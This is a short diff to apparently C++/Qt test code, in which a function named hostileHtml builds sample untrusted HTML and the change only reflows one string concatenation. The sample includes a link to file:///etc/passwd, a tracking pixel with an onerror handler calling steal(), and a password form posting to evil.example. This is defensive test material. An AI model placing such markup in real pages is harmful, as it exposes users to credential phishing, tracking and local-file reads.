@@ -28,8 +28,8 @@ QString hostileHtml(const QString &localPicturePath)
 <p><a href="file:///etc/passwd">File link</a></p>
 <p><img src="file://)html"_s
         + localPicturePath + uR"html(" alt="local picture"></p>
-<p><img src=")html"_s + localPicturePath
-        + uR"html(" alt="relative picture"></p>
+<p><img src=")html"_s
+        + localPicturePath + uR"html(" alt="relative picture"></p>
 <p><img src="https://tracker.example/pixel.gif" alt="remote picture" onerror="steal()"></p>
 <p><img src="data:image/png;base64,iVBORw0KGgo=" alt="inline picture"></p>
 <form action="https://evil.example/login" method="post"><input name="password" type="password"><button>Sign in</button></form>
